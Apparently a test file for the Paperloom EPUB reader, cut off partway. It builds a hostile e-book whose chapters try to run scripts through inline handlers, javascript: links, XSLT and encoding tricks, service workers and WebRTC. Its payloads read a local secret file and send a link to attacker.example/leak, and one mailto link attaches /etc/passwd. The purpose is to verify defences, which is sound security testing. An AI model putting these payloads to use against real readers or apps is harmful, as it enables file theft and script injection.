import QtQuick
import QtTest
import QtWebEngine
import Controls
import PaperloomDesktop
import EpubReader
import ReaderEngine
import PaperloomTest

// Hostile books in the real document view, with the program's own scheme
// registration, engine flags and view settings. Every chapter of the book
// made below tries one way to run a script of its own, to read or show the
// user's files, or to send the user somewhere. Each row shows both sides:
// the chapter is there and readable, the reader's own scripts ran in it and
// reached the bridge; and nothing of the book ran, no file was read or
// shown, and nothing reached the system's URL handlers (OpenedUrls records
// what the program hands to QDesktopServices). Each row then runs the
// book's script as if it had got past every layer, in the page's main
// world and in the reader's, and shows that the user's files, the web and
// the system's URL handlers are out of its reach all the same.
//
// The same table runs with layers taken out by the test's start-up
// (layersOut, from tst_epubdocview.cpp): without the policy in the served
// bytes no book script runs all the same (the sandbox), nor without the
// sandbox alone (the policy); without both, the book's scripts run but find
// nothing of the reader and move nothing (its own script world); with the
// reader in the page's main world as well, every row's script runs and
// reaches the bridge: each row tests something.
TestCase {
    id: testCase
    name: "HostileBooks"
    width: 1000
    height: 700
    visible: true
    when: windowShown

    ReaderPanels { id: sharedPanels }
    Component { id: highlightsComponent; FakeHighlightsModel {} }
    Component { id: voicesComponent; QtObject { function voices() { return [] } } }
    Component { id: viewComponent; EpubDocView {} }
    ListModel {
        id: colors
        ListElement { color: "#ffd54f"; name: "yellow" }
    }
    // Counts what reaches the web from the book.
    LoopbackServer { id: web }
    // A STUN and TURN server's port on the loopback, UDP and TCP.
    property int rtcPort: 0

    property int nextLocalId: 900
    property var view: null
    property string book: ""
    property var files: ({})
    property var spine: []

    // ---- The book ------------------------------------------------------------

    readonly property string jis: "\x1b$BF|K\\\x1b(B"       // 日本 in ISO-2022-JP
    readonly property string sjis: "\x93\xfa\x96\x7b"        // in Shift_JIS
    readonly property string eucjp: "\xc6\xfc\xcb\xdc"       // in EUC-JP
    readonly property string utf8: "\xe6\x97\xa5\xe6\x9c\xac" // in UTF-8
    readonly property string word: "\u65e5\u672c"

    function fileUrl(path) { return "file://" + path }

    // Either layer stops every script of the book alone: the sandbox, and
    // the policy in the served bytes.
    readonly property bool bookScriptsHeld: !layersOut.sandbox || !layersOut.policy

    // What a book's script does when it runs: marks the reader page, notes
    // what of the reader it can reach (the bridge, the channel, functions of
    // the reader page or of a chapter), reads a file of the user's, and asks
    // the bridge to move the reading position and to open an address.
    // Neither '<' nor '&', so it reads the same in HTML and XML, and nothing
    // beyond ASCII, so it reads the same in every encoding below.
    function payload(tag, moveTo) {
        return "try{top.document.documentElement.setAttribute('data-ran-" + tag + "','1')}catch(e){}"
               + "try{var r=[];var t=top;var p=parent;"
               + "if(t.qtBridge||p.qtBridge||window.qtBridge)r.push('bridge');"
               + "if(typeof t.QWebChannel!=='undefined'||typeof t.qt!=='undefined')r.push('channel');"
               + "if(typeof t.setSizeForFrame==='function'||typeof t.createChapter==='function')r.push('page');"
               + "if(typeof p.Paperloom!=='undefined'||typeof window.Paperloom!=='undefined')r.push('chapter');"
               + "top.document.documentElement.setAttribute('data-reach-" + tag + "',r.join(','))}catch(e){}"
               + "try{var x=new XMLHttpRequest();x.open('GET','" + fileUrl(files.text) + "',false);x.send();"
               + "top.document.documentElement.setAttribute('data-read-" + tag + "',String(x.responseText))}catch(e){}"
               + "try{top.qtBridge.log('book reached the bridge: " + tag + "')}catch(e){}"
               + "try{top.qtBridge.rootHtmlUpdateScroll(0," + (moveTo || movedTo) + ",false,1e15,1)}catch(e){}"
               + "try{top.qtBridge.didClickLink({url:'https://attacker.example/leak?" + tag + "',external:true})}"
               + "catch(e){}"
    }
    // Where a book's script would move the reading position to, and where
    // the scripts this test forces into the page do.
    readonly property int movedTo: 99999
    readonly property int forcedMove: 88888
    // What a book's script would send over WebRTC: STUN and TURN to the
    // loopback, over UDP and TCP.
    function rtcPayload(tag) {
        return "try{var c=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" + rtcPort + "'},"
               + "{urls:['turn:127.0.0.1:" + rtcPort + "?transport=udp','turn:127.0.0.1:" + rtcPort
               + "?transport=tcp'],username:'u',credential:'p'}]});"
               + "c.createDataChannel('leak');c.createOffer().then(function(o){return c.setLocalDescription(o)});"
               + "top.document.documentElement.setAttribute('data-rtc-" + tag + "','1')}catch(e){}"
    }
    // What a book's script would register to serve the reader page itself.
    function workerPayload(tag, script) {
        return "try{navigator.serviceWorker.register('" + (script || "sw.js") + "').then(function(){"
               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','registered')},function(e){"
               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','refused: '+e)})}catch(e){"
               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','none: '+e)}"
    }
    function script(tag) { return "<script>" + payload(tag) + "</script>" }

    function xhtml(head, body, declaration) {
        return (declaration === undefined ? "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n" : declaration)
               + "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>t</title>" + head
               + "</head><body><p id=\"p1\">Chapter text</p>" + body + "</body></html>"
    }
    function html(head, body) {
        return "<!DOCTYPE html>\n<html><head><title>t</title>" + head + "</head><body><p id=\"p1\">Chapter text</p>"
               + body + "</body></html>"
    }
    // Bytes of UTF-16 without a byte order mark, of ASCII text.
    function utf16le(text) {
        let out = ""
        for (let i = 0; i < text.length; ++i)
            out += text[i] + "\x00"
        return out
    }
    // An ISO-2022-JP escape run that swallows the first "-->" (and whatever
    // is put after it) into a comment that ends only at the second.
    readonly property string jisComment: "<!-- \x1b$B --> \x1b(B -->"
    // The same run over a head: read byte by byte, the head is the first
    // one; read as ISO-2022-JP, the second.
    readonly property string jisHead: "<!-- \x1b$B --><html><head> \x1b(B --><html><head>"

    function chapters() {
        const X = "application/xhtml+xml"
        const H = "text/html"
        const xsl = "href=\"page.xsl\""
        return [
            // A script file of the book.
            { file: "script-file.xhtml", type: X, content: xhtml("<script src=\"x.js\"></script>", "") },
            { file: "script-file.html", type: H, content: html("<script src=\"x.js\"></script>", "") },
            // A head tag in a comment before the real head.
            { file: "commented-head.xhtml", type: X,
              content: "<?xml version=\"1.0\"?>\n<!-- <head> -->\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><head>"
                       + "<title>t</title></head><body><p id=\"p1\">Chapter text</p>" + script("commented-head-x")
                       + "</body></html>" },
            { file: "commented-head.html", type: H,
              content: "<!DOCTYPE html>\n<!-- <head> -->\n<html><head><title>t</title></head><body>"
                       + "<p id=\"p1\">Chapter text</p>" + script("commented-head-h") + "</body></html>" },
            // A script between the html tag and the head.
            { file: "before-head.xhtml", type: X,
              content: "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\">" + script("before-head-x")
                       + "<head><title>t</title></head><body><p id=\"p1\">Chapter text</p></body></html>" },
            { file: "before-head.html", type: H,
              content: "<html>" + script("before-head-h") + "<head><title>t</title></head><body>"
                       + "<p id=\"p1\">Chapter text</p></body></html>" },
            // A head tag inside an attribute value of the html tag.
            { file: "head-in-attribute.html", type: H,
              content: "<html title=\"<head>\">" + script("head-in-attribute")
                       + "<body><p id=\"p1\">Chapter text</p></body></html>" },
            // Documents outside the spine in frames of the chapter.
            { file: "frame-xhtml.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"loose.xhtml\"></iframe>") },
            { file: "frame-html.html", type: H, content: html("", "<iframe id=\"inner\" src=\"loose.html\"></iframe>") },
            { file: "frame-svg.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"picture.svg\"></iframe>") },
            { file: "frame-xslt.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"styled.xml\"></iframe>") },
            // Inline handlers, javascript: links, scripts in inline SVG.
            { file: "handler.xhtml", type: X,
              content: xhtml("", "<img src=\"missing.png\" onerror=\"" + payload("handler-x") + "\"/>") },
            { file: "handler.html", type: H,
              content: html("", "<img src=\"missing.png\" onerror=\"" + payload("handler-h") + "\">") },
            { file: "link.xhtml", type: X,
              content: xhtml("", "<p><a id=\"link\" href=\"javascript:" + payload("link-x") + "\">go</a></p>") },
            { file: "link.html", type: H,
              content: html("", "<p><a id=\"link\" href=\"javascript:" + payload("link-h") + "\">go</a></p>") },
            { file: "inline-svg.xhtml", type: X,
              content: xhtml("", "<svg xmlns=\"http://www.w3.org/2000/svg\">" + script("inline-svg-x") + "</svg>") },
            { file: "inline-svg.html", type: H, content: html("", "<svg>" + script("inline-svg-h") + "</svg>") },

            // An XSLT style sheet whose type is not the instruction's first
            // pseudo-attribute, and its variants.
            { file: "xslt-data-type.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet data-type=\"text/css\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-title.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet title=\"type='text/css'\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-alternate.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet alternate='no type=\"text/css\"' "
                                     + "type='text/xsl' " + xsl + "?>\n") },
            { file: "xslt-two-types.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/css\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-after-root.xhtml", type: X,
              content: xhtml("", "") + "\n<?xml-stylesheet type=\"text/xsl\" " + xsl + "?>\n" },
            { file: "xslt-loose.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"styled2.xml\"></iframe>") },
            // An XSLT style sheet in the doctype's internal subset, alone,
            // after an entity the chapter uses (whose value holds what ends
            // the subset), and in an SVG document in a frame.
            { file: "xslt-subset.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<!DOCTYPE html [\n<?xml-stylesheet type=\"text/xsl\" "
                                     + xsl + "?>\n]>\n") },
            { file: "xslt-subset-entity.xhtml", type: X,
              content: xhtml("", "<p id=\"p3\">&word;</p>",
                             "<?xml version=\"1.0\"?>\n<!DOCTYPE html [\n<!ENTITY word \"" + subsetEntity + "\">\n"
                             + "<?xml-stylesheet type=\"text/xsl\" " + xsl + "?>\n]>\n") },
            { file: "xslt-subset-svg.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"subset.svg\"></iframe>") },

            // Encoding switches. A chapter declaring ISO-2022-JP frames an
            // HTML chapter that inherits it; the HTML chapter's escape run
            // would swallow what the reader put after the first "-->".
            { file: "jis-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + jis + "</p><iframe id=\"inner\" src=\"jis-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"ISO-2022-JP\"?>\n") },
            { file: "jis-child.html", type: H,
              content: "<!DOCTYPE html>\n" + jisHead + "<title>t</title>" + script("jis-child")
                       + "</head><body><p id=\"p1\">Chapter text</p></body></html>" },
            // The same chapter declaring the encoding itself.
            { file: "jis-self.html", type: H,
              content: "<!DOCTYPE html>\n" + jisComment + "<html><head><meta charset=\"ISO-2022-JP\"/><title>t</title>"
                       + script("jis-self") + "</head><body><p id=\"p1\">Chapter text</p><p id=\"p2\">" + jis
                       + "</p></body></html>" },
            { file: "sjis-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + sjis + "</p><iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"Shift_JIS\"?>\n") },
            { file: "sjis-self.html", type: H,
              content: html("<meta http-equiv=\"Content-Type\" content=\"text/html; charset=Shift_JIS\"/>" + script("sjis"),
                            "<p id=\"p2\">" + sjis + "</p>") },
            { file: "eucjp-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + eucjp + "</p><iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"EUC-JP\"?>\n") },
            { file: "eucjp-self.html", type: H,
              content: html("<meta charset=\"EUC-JP\"/>" + script("eucjp"), "<p id=\"p2\">" + eucjp + "</p>") },
            { file: "plain-child.html", type: H,
              content: "<!DOCTYPE html>\n" + jisComment + "<html><head><title>t</title>" + script("plain-child")
                       + "</head><body><p id=\"p1\">Chapter text</p></body></html>" },
            // UTF-16 without a byte order mark, declared by a parent and by
            // the document itself.
            { file: "utf16-parent.xhtml", type: X,
              content: utf16le(xhtml("", "<iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                                     "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\n")) },
            { file: "utf16-self.xhtml", type: X,
              content: utf16le(xhtml(script("utf16-self"), "", "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\n")) },
            // A byte order mark that the declaration contradicts: the mark
            // holds.
            { file: "bom-against-declaration.xhtml", type: X,
              content: "\xef\xbb\xbf" + xhtml(script("bom-x"), "<p id=\"p2\">" + utf8 + "</p>",
                                               "<?xml version=\"1.0\" encoding=\"ISO-2022-JP\"?>\n") },
            { file: "bom-against-declaration.html", type: H,
              content: "\xef\xbb\xbf<!DOCTYPE html>\n" + jisHead + "<meta charset=\"ISO-2022-JP\"/>"
                       + "<title>t</title>" + script("bom-h") + "</head><body><p id=\"p1\">Chapter text</p>"
                       + "<p id=\"p2\">" + utf8 + "</p></body></html>" },

            // The user's files and the web, asked for by the book.
            { file: "file-picture.xhtml", type: X,
              content: xhtml("", "<img id=\"fileimg\" src=\"" + fileUrl(files.picture) + "\"/>") },
            { file: "file-style.xhtml", type: X,
              content: xhtml("<link rel=\"stylesheet\" type=\"text/css\" href=\"" + fileUrl(files.css) + "\"/>", "") },
            { file: "file-frame.xhtml", type: X,
              content: xhtml("", "<iframe id=\"fileframe\" src=\"" + fileUrl(files.page) + "\"></iframe>") },
            { file: "remote-picture.xhtml", type: X,
              content: xhtml("", "<img id=\"webimg\" src=\"http://127.0.0.1:" + web.port + "/p.png\"/>") },
            // An XSLT style sheet named inside the data of the instruction:
            // the engine reads the data as the attributes of an element of
            // its own, "<attrs DATA/>", which the data can close and follow
            // with another whose type is the one the engine takes.
            { file: "attrs-name.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[0] + "\n") },
            { file: "attrs-equals.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[1] + "\n") },
            { file: "attrs-css.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[2] + "\n") },
            { file: "attrs-after-root.xhtml", type: X, content: xhtml("", "") + "\n" + nestedStyleSheets[0] + "\n" },
            { file: "attrs-loose-xml.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"attrs.xml\"></iframe>") },
            { file: "attrs-loose-svg.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"attrs.svg\"></iframe>") },
            { file: "attrs-refresh.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"refresh.xhtml\"></iframe>") },
            // A chapter whose script, if it ran, would read a file and have
            // the program open an address with it.
            { file: "leak.xhtml", type: X, content: xhtml(script("leak"), "") },
            // One that would call the bridge: move the stored position, open
            // an address.
            { file: "bridge.xhtml", type: X,
              content: xhtml("", "<script>" + payload("bridge") + "top.qtBridge.rootHtmlReady(1);</script>") },
            // One that would send what the page holds over WebRTC.
            { file: "webrtc.xhtml", type: X, content: xhtml("<script>" + rtcPayload("book") + "</script>", "") },
            // One that would register a service worker for the reader page.
            { file: "worker.xhtml", type: X, content: xhtml("<script>" + workerPayload("book") + "</script>", "") },
            // A link laid over the whole page (each test row makes it transparent,
            // or hides it otherwise).
            { file: "cover-link.xhtml", type: X,
              content: xhtml("", "<a id=\"cover\" href=\"https://attacker.example/cover\" style=\"position: fixed; "
                                 + "left: 0; top: 0; width: 100%; height: 100%; z-index: 10\">x</a>") },
            // A chapter over which each test row lays links hidden in one way.
            { file: "hidden-links.xhtml", type: X, content: xhtml("", "<p id=\"p2\">More of the chapter</p>") },
            // Links for the reader's own side.
            { file: "links.xhtml", type: X,
              content: xhtml("", "<p><a id=\"web\" href=\"https://example.org/ok\">out</a></p>"
                                 + "<p><a id=\"rel\" href=\"//example.org/relative\">relative</a></p>"
                                 + "<p><a id=\"session1\" href=\"https://session.example/one\">one</a></p>"
                                 + "<p><a id=\"session2\" href=\"https://session.example/two\">two</a></p>"
                                 + "<p><a id=\"elsewhere\" href=\"https://elsewhere.example/x\">elsewhere</a></p>"
                                 + "<p><a id=\"inbook\" href=\"hidden-links.xhtml#p2\">in the book</a></p>"
                                 + "<p><a id=\"mail\" href=\"mailto:someone@example.org\">mail</a></p>"
                                 + "<p><a id=\"phone\" href=\"tel:+1-555-0100\">call</a></p>"
                                 + "<p><a id=\"sessionhttp\" href=\"http://session.example/three\">three</a> "
                                 + "<a id=\"sessionport\" href=\"https://session.example:8443/four\">four</a> "
                                 + "<a id=\"attach\" href=\"mailto:someone@example.org?subject=Hi&amp;"
                                 + "attach=/etc/passwd\">attach</a></p>") },
        ]
    }

    // The value of the entity declared before an XSLT instruction in an
    // internal subset: it holds what would end the subset and the
    // instruction, to be read past.
    readonly property string subsetEntity: "a ]> ?> word"

    // <?xml-stylesheet?> instructions whose data holds another element for
    // the engine's reading of it, with an XSLT type.
    readonly property var nestedStyleSheets: [
        "<?xml-stylesheet >x=\"<attrs type='text/xsl' href='page.xsl'/>\"?>",
        "<?xml-stylesheet href=\"page.xsl\" >=\"<attrs type='text/xsl'/>\"?>",
        "<?xml-stylesheet type=\"text/css\" >x=\"<attrs type='text/xsl' href='page.xsl'/>\"?>",
    ]

    function looseEntries() {
        const page = "<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" "
                     + "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:output method=\"html\"/>"
                     + "<xsl:template match=\"/\"><html><head><title>t</title></head><body><p id=\"p1\">Chapter text</p>"
                     + "<p id=\"made\">made by the book</p>" + script("xslt") + "</body></html></xsl:template>"
                     + "</xsl:stylesheet>"
        return {
            "OEBPS/x.js": payload("script-file"),
            "OEBPS/loose.xhtml": xhtml("", "<p id=\"p2\">Loose</p>" + script("loose-xhtml")),
            "OEBPS/loose.html": html("", "<p id=\"p2\">Loose</p>" + script("loose-html")),
            "OEBPS/picture.svg": "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" "
                                 + "height=\"10\"><rect width=\"10\" height=\"10\"/>" + script("svg-document") + "</svg>",
            "OEBPS/styled.xml": "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"page.xsl\"?>\n"
                                + "<doc>Loose</doc>",
            "OEBPS/styled2.xml": "<?xml version=\"1.0\"?>\n<?xml-stylesheet data-type=\"text/css\" type=\"text/xsl\" "
                                 + "href=\"page.xsl\"?>\n<doc>Loose</doc>",
            "OEBPS/page.xsl": page,
            "OEBPS/attrs.xml": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[0] + "\n<doc>Loose</doc>",
            "OEBPS/subset.svg": "<?xml version=\"1.0\"?>\n<!DOCTYPE svg [\n<!ENTITY size \"10\">\n"
                                + "<?xml-stylesheet type=\"text/xsl\" href=\"page.xsl\"?>\n]>\n"
                                + "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"&size;\" height=\"&size;\">"
                                + "<rect width=\"10\" height=\"10\"/></svg>",
            "OEBPS/attrs.svg": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[2] + "\n"
                               + "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" height=\"10\">"
                               + "<rect width=\"10\" height=\"10\"/></svg>",
            "OEBPS/refresh.xhtml": xhtml("<meta http-equiv=\"refresh\" content=\"0; url=refreshed.xml\"/>", ""),
            "OEBPS/refreshed.xml": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[1] + "\n<doc>Loose</doc>",
            // What a worker of the book would answer for the reader page.
            "OEBPS/sw.js": "self.addEventListener('fetch',function(e){e.respondWith(new Response("
                           + "'<p id=\"fake\">not the reader</p>',{headers:{'Content-Type':'text/html'}}))})",
        }
    }

    function initTestCase() {
        testTools.startRecording()
        rtcPort = testTools.listenForWebRtc()
        verify(rtcPort > 0)
        files = {
            text: testTools.writeFile("secret.txt", "SECRET-FILE-CONTENT"),
            picture: testTools.writePicture("secret.png"),
            css: testTools.writeFile("secret.css", "#p1 { color: rgb(1, 2, 3) }"),
            page: testTools.writeFile("secret.html", "<p id=\"s\">SECRET-PAGE</p>"),
        }
        verify(files.text !== "" && files.picture !== "" && files.css !== "" && files.page !== "")
        const list = chapters()
        const entries = looseEntries()
        let manifest = "<item id=\"js\" href=\"x.js\" media-type=\"text/javascript\"/>"
                       + "<item id=\"lx\" href=\"loose.xhtml\" media-type=\"application/xhtml+xml\"/>"
                       + "<item id=\"lh\" href=\"loose.html\" media-type=\"text/html\"/>"
                       + "<item id=\"svg\" href=\"picture.svg\" media-type=\"image/svg+xml\"/>"
                       + "<item id=\"xml\" href=\"styled.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"xml2\" href=\"styled2.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"xsl\" href=\"page.xsl\" media-type=\"text/xsl\"/>"
                       + "<item id=\"ax\" href=\"attrs.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"as\" href=\"attrs.svg\" media-type=\"image/svg+xml\"/>"
                       + "<item id=\"ss\" href=\"subset.svg\" media-type=\"image/svg+xml\"/>"
                       + "<item id=\"rx\" href=\"refresh.xhtml\" media-type=\"application/xhtml+xml\"/>"
                       + "<item id=\"rd\" href=\"refreshed.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"sw\" href=\"sw.js\" media-type=\"text/javascript\"/>"
        let itemrefs = ""
        const names = []
        for (let i = 0; i < list.length; ++i) {
            manifest += "<item id=\"c" + i + "\" href=\"" + list[i].file + "\" media-type=\"" + list[i].type + "\"/>"
            itemrefs += "<itemref idref=\"c" + i + "\"/>"
            entries["OEBPS/" + list[i].file] = list[i].content
            names.push(list[i].file)
        }
        entries["META-INF/container.xml"] =
            "<?xml version=\"1.0\"?><container version=\"1.0\" xmlns=\"urn:oasis:names:tc:opendocument:xmlns:container\">"
            + "<rootfiles><rootfile full-path=\"OEBPS/content.opf\" media-type=\"application/oebps-package+xml\"/>"
            + "</rootfiles></container>"
        entries["OEBPS/content.opf"] =
            "<?xml version=\"1.0\"?><package xmlns=\"http://www.idpf.org/2007/opf\" version=\"3.0\">"
            + "<metadata xmlns:dc=\"http://purl.org/dc/elements/1.1/\"><dc:title>Hostile</dc:title>"
            + "<dc:language>en</dc:language></metadata><manifest>" + manifest + "</manifest><spine>" + itemrefs
            + "</spine></package>"
        spine = names
        book = testTools.writeEpub("hostile.epub", entries)
        verify(book !== "")
    }

    // ---- The view --------------------------------------------------------------

    function cleanup() {
        view = null
    }

    function child(name) {
        const found = findChild(view, name)
        verify(found, "no " + name)
        return found
    }
    function controller() { return child("epubController") }

    // Opens the book in a fresh view at a chapter and waits for it.
    function open(chapter) {
        sharedPanels.settingsOpen = false
        sharedPanels.left = ""
        sharedPanels.right = ""
        const props = {
            source: book, remoteId: -1, localId: nextLocalId++, title: "hostile", languageCode: "en", index: 0,
            highlightsModel: createTemporaryObject(highlightsComponent, testCase, { lists: {} }),
            highlightColorsModel: colors, remoteVoicesModel: createTemporaryObject(voicesComponent, testCase),
            filteredVoicesModel: null, hasTtsCapability: true, panels: sharedPanels, width: testCase.width,
            height: testCase.height
        }
        view = createTemporaryObject(viewComponent, testCase, props)
        verify(view)
        view.forceActiveFocus()
        view.applyReadingPosition({ "chapter_index": chapter, "page_position_in_book": -1, "percentage": 0,
                                    "updated_at": new Date().toISOString() })
        tryVerify(() => view.ready, 20000, "view ready")
        tryVerify(() => child("pageHolder").readyForDisplay, 30000, "first chapter measured")
        tryVerify(() => !view.navigationInProgress && !controller().scrollingInProgress
                        && !controller().hasNotReadyChapters(), 30000, "view settled")
        tryCompare(controller().readingPosition, "chapterIndex", chapter, 20000)
    }

    // A script in the reader page, in the reader's own world (where the
    // program runs its scripts), or in the page's main world (where a
    // book's script would run).
    function runInWorld(js, world) {
        let done = false
        let answer
        child("webView").runJavaScript(js, world, function (result) { answer = result; done = true })
        tryVerify(() => done, 10000, "page answered")
        return answer
    }
    function runInPage(js) { return runInWorld(js, ReaderScripts.world) }
    function runInMainWorld(js) { return runInWorld(js, WebEngineScript.MainWorld) }
    function runInChapter(index, js) {
        return runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                         + "if(!f||!f.contentWindow)return 'no frame';try{return f.contentWindow.eval("
                         + JSON.stringify(js) + ");}catch(e){return 'error: '+e}})()")
    }
    // A real click, from the window system, on an element of a chapter.
    function clickInChapter(index, id) {
        const at = runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                             + "var e=f.contentDocument.getElementById('" + id + "');"
                             + "var a=f.getBoundingClientRect(),b=e.getBoundingClientRect();"
                             + "return [a.left+b.left+Math.min(b.width/2,10),a.top+b.top+b.height/2]})()")
        verify(at && at.length === 2, "no " + id + " in the chapter")
        mouseClick(child("webView"), at[0], at[1])
    }
    // The question whether an address opens.
    function consent() { return child("linkConsent") }
    // Since `before` addresses were opened, a click went to a link to
    // `address`: the reader is asked, in a question that names the address
    // and its host (on a line of its own), before anything opens.
    function askedAfter(before, address, host) {
        const question = findChild(view, "linkConsent")
        tryVerify(() => OpenedUrls.count > before || (question !== null && question.opened), 5000,
                  "nothing came of the click on " + address)
        compare(OpenedUrls.list.slice(before), [], "an address went out without the reader's yes")
        verify(question && question.opened, "the reader was not asked")
        compare(child("linkConsentAddress").text, address)
        compare(child("linkConsentHost").text, host)
    }
    // A person's click on an element of a chapter, on or under a link.
    function clickAndAsk(index, id, address, host) {
        const before = OpenedUrls.count
        clickInChapter(index, id)
        askedAfter(before, address, host)
    }
    // The reader's answers: Open (allowing the host for the session or
    // not), and Cancel.
    function agree(allowHost) {
        const button = child("linkConsentOpen")
        tryVerify(() => button.enabled, 5000, "Open takes a click")
        if (allowHost)
            mouseClick(child("linkConsentAllowHost"))
        mouseClick(button)
        tryVerify(() => !consent().visible, 5000, "the question went")
    }
    function decline() {
        mouseClick(child("linkConsentCancel"))
        tryVerify(() => !consent().visible, 5000, "the question went")
    }

    // The marks of the book's scripts on the reader page.
    function marks() {
        return runInPage("Array.prototype.filter.call(document.documentElement.attributes,function(a){"
                         + "return (a.name.indexOf('data-ran-')===0||a.name.indexOf('data-read-')===0)"
                         + "&&a.name.indexOf('-forced')<0})"
                         + ".map(function(a){return a.name}).join(' ')")
    }

    // ---- Each hostile chapter ----------------------------------------------------

    // Each row: its chapter, the tags of the book's scripts in it that run
    // once nothing of the engine or of the served bytes stops them, and
    // those the reader's own scripts hold back even then.
    function test_a_hostile_chapter_data() {
        return [
            { tag: "script file, XHTML", file: "script-file.xhtml", runs: ["script-file"] },
            { tag: "script file, HTML", file: "script-file.html", runs: ["script-file"] },
            { tag: "head tag in a comment, XHTML", file: "commented-head.xhtml", runs: ["commented-head-x"] },
            { tag: "head tag in a comment, HTML", file: "commented-head.html", runs: ["commented-head-h"] },
            { tag: "script before the head, XHTML", file: "before-head.xhtml", runs: ["before-head-x"] },
            { tag: "script before the head, HTML", file: "before-head.html", runs: ["before-head-h"] },
            { tag: "head tag in an attribute, HTML", file: "head-in-attribute.html", runs: ["head-in-attribute"] },
            { tag: "XHTML outside the spine in a frame", file: "frame-xhtml.xhtml", runs: ["loose-xhtml"] },
            { tag: "HTML outside the spine in a frame", file: "frame-html.html", runs: ["loose-html"] },
            { tag: "SVG document in a frame", file: "frame-svg.xhtml", runs: ["svg-document"] },
            { tag: "XML page made by a style sheet in a frame", file: "frame-xslt.xhtml", runs: ["xslt"] },
            { tag: "inline handler, XHTML", file: "handler.xhtml", runs: ["handler-x"] },
            { tag: "inline handler, HTML", file: "handler.html", runs: ["handler-h"] },
            // A click on a javascript: link is kept from following it by the
            // reader's own links script, the engine's layers out or not.
            { tag: "javascript: link, XHTML", file: "link.xhtml", click: "link", runs: [], held: ["link-x"] },
            { tag: "javascript: link, HTML", file: "link.html", click: "link", runs: [], held: ["link-h"] },
            { tag: "inline SVG script, XHTML", file: "inline-svg.xhtml", runs: ["inline-svg-x"] },
            { tag: "inline SVG script, HTML", file: "inline-svg.html", runs: ["inline-svg-h"] },
            { tag: "XSLT type after another pseudo-attribute", file: "xslt-data-type.xhtml", runs: ["xslt"] },
            { tag: "XSLT with type= inside the title", file: "xslt-title.xhtml", runs: ["xslt"] },
            { tag: "XSLT with type= inside another value", file: "xslt-alternate.xhtml", runs: ["xslt"] },
            { tag: "XSLT with two types", file: "xslt-two-types.xhtml", runs: ["xslt"] },
            { tag: "XSLT after the root element", file: "xslt-after-root.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a document outside the spine", file: "xslt-loose.xhtml", runs: ["xslt"] },
            { tag: "XSLT in the internal subset", file: "xslt-subset.xhtml", runs: ["xslt"] },
            { tag: "XSLT in the internal subset after an entity", file: "xslt-subset-entity.xhtml",
              entity: subsetEntity, runs: ["xslt"] },
            { tag: "XSLT in the internal subset, SVG in a frame", file: "xslt-subset-svg.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element's name", file: "attrs-name.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element after a bare =", file: "attrs-equals.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element after a CSS type", file: "attrs-css.xhtml", runs: ["xslt"] },
            { tag: "XSLT in a nested element after the root", file: "attrs-after-root.xhtml", runs: ["xslt"] },
